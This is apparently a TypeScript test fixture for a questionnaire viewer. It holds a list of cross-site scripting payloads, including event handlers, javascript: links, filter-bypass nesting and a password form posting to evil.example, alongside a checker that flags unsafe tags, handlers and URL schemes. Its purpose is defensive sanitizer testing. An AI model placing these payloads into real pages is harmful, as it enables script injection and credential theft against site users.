// Markup a hostile paper or questionnaire could carry, for the views' tests. Each case keeps a harmless text
// ("题干") that must still show once the rest is gone.

export const HOSTILE_MARKUP: readonly (readonly [string, string])[] = [
  ['a script element', '<p>题干</p><script>window.__pwned = 1</script>'],
  ['an event attribute', '<p onclick="window.__pwned = 1">题干</p><img src="a.png" onerror="window.__pwned = 1">'],
  ['a javascript: link', '<p>题干</p><a href="javascript:window.__pwned = 1">看这里</a>'],
  ['a link hidden by character references', '<p>题干</p><a href="jav&#x09;ascript&colon;alert(1)">看这里</a>'],
  ['a data: picture and frame', '<p>题干</p><img src="data:image/svg+xml,<svg onload=alert(1)>"><iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
  ['a script inside svg', '<p>题干</p><svg><script>alert(1)</script><a xlink:href="javascript:alert(1)">x</a></svg>'],
  ['a style that runs code', '<p style="background: url(javascript:alert(1)); width: expression(alert(1))">题干</p>'],
  ['a form posting elsewhere', '<p>题干</p><form action="https://evil.example/steal"><input name="password"></form>'],
  ['nested tags against a one-pass filter', '<p>题干</p><scr<script>ipt>alert(1)</scr</script>ipt>'],
  ['an object and an embed', '<p>题干</p><object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">'],
  ['a meta refresh and a base', '<p>题干</p><meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">'],
] // prettier-ignore

const FORBIDDEN_TAGS = ['script', 'style', 'form', 'object', 'embed', 'meta', 'base', 'link']
// the browser drops tabs, line breaks and controls inside an address before it reads the scheme
const UNSAFE_URL = /^(javascript|vbscript|data):/i
// eslint-disable-next-line no-control-regex
const IGNORED_IN_URL = /[\u0000-\u0020]/g

/** What of the drawn markup could run, load or send anything: empty when the view is inert. */
export function unsafeParts(root: Element): string[] {
  const found: string[] = []
  for (const element of [root, ...root.querySelectorAll('*')]) {
    const tag = element.tagName.toLowerCase()
    if (FORBIDDEN_TAGS.includes(tag)) found.push('<' + tag + '>')
    for (const attribute of element.attributes) {
      const name = attribute.name.toLowerCase()
      if (name.startsWith('on')) found.push(tag + '[' + name + ']')
      if (
        /(^|:)(href|src|data|action)$/.test(name) &&
        UNSAFE_URL.test(attribute.value.replace(IGNORED_IN_URL, ''))
      )
        found.push(tag + '[' + name + '=' + attribute.value + ']')
      if (name === 'style' && /expression\(|javascript:/i.test(attribute.value)) found.push(tag + '[style]')
    }
  }
  return found
}
